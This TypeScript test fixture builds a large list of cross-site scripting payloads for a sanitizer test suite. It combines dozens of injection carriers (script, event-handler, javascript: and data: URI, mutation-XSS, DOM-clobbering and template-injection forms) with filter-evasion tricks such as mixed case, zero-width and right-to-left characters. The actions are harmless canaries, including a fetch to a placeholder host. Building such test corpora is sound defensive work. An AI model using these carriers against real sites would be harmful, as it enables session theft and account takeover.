// Hostile texts, built from parts: what a payload does (the canaries the suite watches for), the
// markup or address that would run it, and the tricks that dress it up.

/** Where a running payload shows: a global, a dialog, a request to the canary host. */
export const CANARY_HOST = 'canary.invalid';
const ACTIONS = ['top.__xss=1', 'alert(1)', `fetch('//${CANARY_HOST}/f')`];

// `A` stands for the action.
const CARRIERS: Array<(a: string) => string> = [
  (a) => `<script>${a}</script>`,
  (a) => `<img src=x onerror="${a}">`,
  (a) => `<img src=x onerror=${a}//`,
  (a) => `<svg onload=${a}>`,
  (a) => `<svg><script>${a}</script></svg>`,
  (a) => `<svg><a xlink:href="javascript:${a}"><text>x</text></a></svg>`,
  (a) => `<math><mtext><table><mglyph><style><img src=x onerror=${a}>`,
  (a) => `<iframe src="javascript:${a}"></iframe>`,
  (a) => `<iframe srcdoc="<script>${a}</script>"></iframe>`,
  (a) => `<a href="javascript:${a}">tap</a>`,
  (a) => `<a href="jav&#x61;script&colon;${a}">tap</a>`,
  (a) => `<a href="java\tscript:${a}">tap</a>`,
  (a) => `<a href=" &#14;  javascript:${a}">tap</a>`,
  (a) => `<a href="data:text/html;base64,${btoa(`<script>${a}</script>`)}">tap</a>`,
  (a) => `<a href="vbscript:msgbox(1)" onclick="${a}">tap</a>`,
  (a) => `<a href="intent://x#Intent;scheme=javascript:${a};end">tap</a>`,
  (a) => `<body onload=${a}>`,
  (a) => `<details open ontoggle=${a}>`,
  (a) => `<input autofocus onfocus=${a}>`,
  (a) => `<video><source onerror=${a}></video>`,
  (a) => `<object data="data:text/html,<script>${a}</script>"></object>`,
  (a) => `<embed src="javascript:${a}">`,
  (a) => `<form action="javascript:${a}"><button>go</button></form>`,
  (a) => `<noscript><p title="</noscript><img src=x onerror=${a}>">`,
  (a) => `<style><img src=x onerror=${a}></style>`,
  (a) => `<template><img src=x onerror=${a}></template>`,
  (a) => `<meta http-equiv="refresh" content="0;url=javascript:${a}">`,
  (a) => `<base href="//${CANARY_HOST}/"><script src="x.js"></script><!--${a}-->`,
  (a) => `"><img src=x onerror=${a}>`,
  (a) => `'><svg onload=${a}>`,
  (a) => `</textarea></title></style><script>${a}</script>`,
  (a) => `\`;${a};//`,
  (a) => `{{constructor.constructor('${a}')()}}`,
  (a) => `\${${a}}`,
  (a) => `javascript:${a}`,
  (a) => `data:text/html,<script>${a}</script>`,
  (a) => `<scr<script>ipt>${a}</scr</script>ipt>`,
  (a) => `<img src=x id=user name=user onerror=${a}>`,
  (a) => `<form id=settings><input name=SERVER1 value="//${CANARY_HOST}/"></form><!--${a}-->`,
  (a) => `<a id=app></a><a id=app name=secretKey href="//${CANARY_HOST}/">${a}</a>`,
  (a) => `<svg><animate onbegin=${a} attributeName=x dur=1s>`,
  (a) => `<marquee onstart=${a}>x</marquee>`,
  (a) => `<xss id=x tabindex=1 onfocusin=${a}></xss>`,
  (a) => `<link rel=stylesheet href="javascript:${a}">`,
  (a) => `<p style="background-image:url(javascript:${a})">tap</p>`,
];

const TRICKS: Array<(s: string) => string> = [
  (s) => s,
  // Mixed case, as filters that look for lower case miss it; line breaks where there is no word to dress.
  (s) => {
    const mixed = s.replace(/script|onerror|onload|javascript|alert|fetch/gi, (w) =>
      [...w].map((c, i) => (i % 2 ? c.toUpperCase() : c.toLowerCase())).join(''),
    );
    return mixed === s ? `\r\n${s}\t` : mixed;
  },
  // Right-to-left override and zero-width characters around and inside.
  (s) => `\u202e${s.replace('<', '<\u200b')}\u200d`,
];

/** A long unbroken text with a payload at its end. */
const long = (n: number) => `${'A'.repeat(n)}<img src=x onerror=top.__xss=1>`;

export const PAYLOADS: string[] = [
  ...new Set([
    // Two of the three actions for each carrier, in turn, each in every dress.
    ...CARRIERS.flatMap((carrier, i) => [0, 1].flatMap((k) => TRICKS.map((trick) => trick(carrier(ACTIONS[(i + k) % ACTIONS.length]!))))),
    long(5_000),
    long(100_000),
    '\u0000<script>top.__xss=1</script>',
    '<!--<img src="--><img src=x onerror=top.__xss=1//">',
  ]),
];
